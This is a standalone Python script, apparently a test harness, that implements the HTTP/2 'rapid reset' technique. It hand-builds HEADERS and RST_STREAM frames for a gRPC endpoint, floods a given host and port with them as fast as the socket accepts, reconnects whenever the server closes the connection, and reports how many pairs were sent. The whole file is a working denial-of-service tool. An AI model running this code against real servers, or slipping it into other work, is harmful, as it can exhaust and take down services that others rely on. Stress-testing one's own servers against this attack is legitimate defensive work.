"""An HTTP/2 rapid-reset client: opens a stream with HEADERS and resets it at once, again and again,
as fast as the socket takes the frames, reconnecting whenever the server closes the connection.

    rapid_reset.py HOST PORT PAIRS SECONDS

Sends up to PAIRS HEADERS+RST_STREAM pairs within SECONDS, then prints one JSON line: the pairs
written, the connections opened, and how many of them the server closed or refused. Only the
standard library: the frames are written by hand (HPACK literals without Huffman coding).
"""
import json
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
BATCH = 512  # pairs per write


def frame(kind: int, flags: int, stream: int, payload: bytes = b"") -> bytes:
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(name: bytes, value: bytes) -> bytes:
    # Literal header field without indexing, new name (RFC 7541 6.2.2); lengths stay below 127.
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


HEADER_BLOCK = b"".join(literal(n, v) for n, v in [
    (b":method", b"POST"), (b":scheme", b"http"), (b":path", b"/api.DropnoteService/GetVersion"),
    (b":authority", b"localhost"), (b"content-type", b"application/grpc"), (b"te", b"trailers")])
END_HEADERS, CANCEL = 0x4, 8


def batch(first_stream: int, count: int) -> bytes:
    out = bytearray()
    for i in range(count):
        stream = first_stream + 2 * i
        out += frame(0x1, END_HEADERS, stream, HEADER_BLOCK)
        out += frame(0x3, 0, stream, struct.pack(">I", CANCEL))
    return bytes(out)


def drain(sock: socket.socket) -> None:
    """Reads and drops what the server sends, so that its writes never hold it up."""
    try:
        while sock.recv(65536):
            pass
    except OSError:
        pass


def main() -> None:
    host, port, pairs, seconds = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4])
    deadline = time.monotonic() + seconds
    sent = connections = closed = 0
    while sent < pairs and time.monotonic() < deadline:
        try:
            sock = socket.create_connection((host, port), timeout=5)
        except OSError:
            closed += 1
            time.sleep(0.001)
            continue
        connections += 1
        reader = threading.Thread(target=drain, args=(sock,), daemon=True)
        reader.start()
        stream = 1
        try:
            sock.sendall(PREFACE + frame(0x4, 0, 0))
            while sent < pairs and time.monotonic() < deadline and stream < (1 << 31) - 2 * BATCH:
                count = min(BATCH, pairs - sent)
                sock.sendall(batch(stream, count))
                stream += 2 * count
                sent += count
        except OSError:
            closed += 1
        finally:
            sock.close()
    print(json.dumps({"pairs": sent, "connections": connections, "closed": closed}), flush=True)


if __name__ == "__main__":
    main()
